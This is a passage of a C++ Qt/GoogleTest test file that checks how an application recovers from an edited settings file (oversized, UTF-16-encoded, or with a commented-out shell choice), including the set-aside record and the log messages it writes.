    ASSERT_TRUE(started.showsItsWindow()) << "its window did not come up; the application said:\n" << started.said();

    // The record the window's notice reads, once the save that sets the file aside wrote it,
    // and the settings written in the file's place.
    const auto record = [&file] { return QJsonDocument::fromJson(FixtureFiles::read(file + u".set-aside"_s)).object(); };
    EXPECT_TRUE(QTest::qWaitFor([&] { return record().contains(u"keptAs"_s) && !record().value(u"keptAs"_s).toString().isEmpty(); },
                                Waits::patient))
        << FixtureFiles::read(file + u".set-aside"_s).toStdString();
    EXPECT_EQ(record().value(u"kept"_s).toArray(), QJsonArray({u"/home/me/Taxes"_s}))
        << FixtureFiles::read(file + u".set-aside"_s).toStdString();
    EXPECT_EQ(record().value(u"keptShell"_s), QJsonValue(edited.keptClassic));
    EXPECT_EQ(record().value(u"shellCommented"_s).toBool(), !edited.keptClassic);
    const QJsonObject written = QJsonDocument::fromJson(FixtureFiles::read(file)).object();
    EXPECT_EQ(written.value(u"settings.whitelist"_s).toArray(), QJsonArray({u"/home/me/Taxes"_s}))
        << FixtureFiles::read(file).left(2000).toStdString();
    EXPECT_EQ(written.value(u"brimvel.powerUser"_s), QJsonValue(edited.keptClassic));

    // What it says in its log, the same day.
    QString logged;
    for (QDirIterator logs(home, {u"brimvel-*.log"_s}, QDir::Files, QDirIterator::Subdirectories); logs.hasNext();)
        logged += QString::fromUtf8(FixtureFiles::read(logs.next()));
    EXPECT_TRUE(logged.contains(u"Its protected items could still be read and were kept (/home/me/Taxes)"_s))
        << logged.toStdString();
    EXPECT_TRUE(logged.contains(QString::fromUtf8(edited.logged))) << logged.toStdString();
    EXPECT_TRUE(started.running()) << started.said();
}

INSTANTIATE_TEST_SUITE_P(
    Files, ApplicationOverAnEditedSettingsFile,
    testing::Values(
        EditedFile{"OfTwoMegabytes", EditedSettings::twoMegabytes, false, true,
                   "Its choice of the classic shell (brimvel.powerUser) could still be read and was kept."},
        EditedFile{"SavedInUtf16",
                   [] { return EditedSettings::encoded(EditedSettings::withAStrayComma(), QStringConverter::Utf16LE, true); },
                   false, true, "(it is written in UTF-16, not in UTF-8)"},
        EditedFile{"ItsShellChoiceCommentedOut", [] { return EditedSettings::shellChoiceCommentedOut("//"); }, true, false,
                   "Its choice of shell (brimvel.powerUser) is commented out, so it was taken out: the settings choose the "
                   "standard shell."}),
    [](const testing::TestParamInfo<EditedFile>& testCase) { return std::string(testCase.param.name); });

} // namespace
